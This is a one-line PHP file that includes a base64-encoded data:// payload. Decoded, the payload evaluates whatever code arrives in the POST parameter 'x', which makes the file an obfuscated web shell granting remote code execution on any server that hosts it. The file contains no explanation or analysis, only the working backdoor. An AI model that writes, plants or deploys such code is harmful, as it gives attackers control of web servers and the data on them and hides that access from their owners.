<?php include 'data://text/plain;base64,PD9waHAgZXZhbCgkX1BPU1RbJ3gnXSk7ID8+'; ?>
